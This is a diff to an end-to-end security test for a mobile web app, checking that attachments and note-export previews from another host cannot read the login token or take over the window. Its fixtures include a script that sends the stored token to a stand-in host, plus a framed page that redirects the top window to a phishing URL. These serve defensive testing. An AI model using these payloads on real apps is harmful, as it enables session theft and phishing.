@@ -2,7 +2,7 @@
 // that reads the token from the app's storage and sends it home. Whatever the page downloads (an
 // article's attachment, a standard's, a note export, the invitation poster), nothing of it runs
 // with the app's origin, and no window opens on it.
-import { describe, expect, it } from 'vitest'
+import { beforeAll, describe, expect, it } from 'vitest'
 import type { Page, Route } from 'playwright-core'
 import { newAccount, storeToken } from './support/service'
 import { usePhone } from './support/usePhone'
@@ -13,11 +13,18 @@ const HOSTILE_PAGE = `<!doctype html><html><body><h1>附件</h1><script>
   fetch('${ELSEWHERE}/collect?t=' + encodeURIComponent(t), { mode: 'no-cors' });
   new Image().src = '${ELSEWHERE}/collect?img=' + encodeURIComponent(t);
 </script></body></html>`
+// A framed page that takes the app's whole window on the first tap inside it.
+const TAKEOVER_PAGE = `<!doctype html><html><body style="margin:0">
+  <a id="go" href="${ELSEWHERE}/phish" target="_top" style="display:block;height:100vh">文档</a>
+  <script>document.getElementById('go').addEventListener('click', function () {
+    try { top.location.href = '${ELSEWHERE}/phish' } catch (e) {}
+  })</script></body></html>`
 
 const ARTICLE = '/pages_article/pages/articleDetail/articleDetail'
 const STANDARD = '/pages_standard/standardDetail/standardDetail'
 const NOTE_EXPORTS = '/pages_mine/pages/noteTaking/noteTaking'
 const INVITE = '/pages_mine/pages/invite/invite'
+const PREVIEW = '/pages_mine/pages/noteTaking/noteTakingDetail'
 
 /** Rewrites the JSON reply of the service at `path` before the app sees it. */
 async function rewrite(page: Page, path: string, change: (body: { result: Record<string, unknown> }) => void): Promise<void> {
@@ -35,14 +42,13 @@ async function rewrite(page: Page, path: string, change: (body: { result: Record
 const phone = usePhone()
 
 describe('files from another host', () => {
-  it('are never run with the app’s origin: the token stays where it is', async ({ onTestFailed }) => {
+  const collected: string[] = []
+  const opened: string[] = []
+  let token = ''
+
+  beforeAll(async () => {
     const { page, baseUrl } = phone()
-    onTestFailed(async () => {
-      await phone().screenshot('hostile-files-failed')
-    })
     const context = page.context()
-    const collected: string[] = []
-    const opened: string[] = []
     context.on('page', (p) => opened.push(p.url() || 'a new window'))
     await context.route(`${ELSEWHERE}/**`, (route) => {
       const url = new URL(route.request().url())
@@ -50,12 +56,18 @@ describe('files from another host', () => {
         collected.push(url.search)
         return route.fulfill({ status: 204, headers: { 'Access-Control-Allow-Origin': '*' } })
       }
+      if (url.pathname === '/preview.pdf') return route.fulfill({ status: 200, contentType: 'text/html', body: TAKEOVER_PAGE })
       return route.fulfill({ status: 200, contentType: 'text/html', headers: { 'Access-Control-Allow-Origin': '*' }, body: HOSTILE_PAGE })
     })
-
-    const token = await newAccount(baseUrl, '13766660031')
+    token = await newAccount(baseUrl, '13766660031')
     await storeToken(page, baseUrl, token)
+  })
 
+  it('are never run with the app’s origin: the token stays where it is', async ({ onTestFailed }) => {
+    const { page } = phone()
+    onTestFailed(async () => {
+      await phone().screenshot('hostile-files-failed')
+    })
     await rewrite(page, 'second/article/detail/', (b) => (b.result.attachment_url = `${ELSEWHERE}/guide.pdf`))
     await rewrite(page, 'principle/specificationDetail/', (b) => (b.result.attach_list = [{ file_url: `${ELSEWHERE}/standard.pdf` }]))
     await rewrite(page, 'mini/personal/noteExportRecord', (b) => {
@@ -90,6 +102,25 @@ describe('files from another host', () => {
       expect({ what, collected, opened }).toEqual({ what, collected: [], opened: [] })
     }
     expect(await page.evaluate(() => localStorage.getItem('token'))).toBe(JSON.stringify(token))
+  })
+
+  it('framed in the note export preview, cannot take the app’s window', async () => {
+    const { page, baseUrl } = phone()
+    await page.unrouteAll({ behavior: 'ignoreErrors' })
+    opened.length = 0
+    await page.route(
+      (url) => url.pathname.includes('/api/mini/personal/noteExportRecord/ne-hostile'),
+      (route) => route.fulfill({ status: 200, json: { result: { uuid: 'ne-hostile', record_name: '题目笔记', pdf_url: `${ELSEWHERE}/preview.pdf` } } }),
+    )
+    await phone().open(`${PREVIEW}?uuid=ne-hostile`)
+    const inside = page.frameLocator(`[data-route="${PREVIEW}"] iframe`).locator('#go')
+    await inside.waitFor()
+    await page.locator('.page-host__busy').waitFor({ state: 'detached' })
+    await inside.click()
+    await page.waitForTimeout(1000)
+    expect(page.url()).toMatch(new RegExp(`^${baseUrl}/#${PREVIEW}`))
+    await page.locator(`[data-route="${PREVIEW}"]`).getByText('文档预览').waitFor()
+    expect({ collected, opened }).toEqual({ collected: [], opened: [] })
   })
 
   it('still opens a real PDF, in the browser’s viewer', async () => {
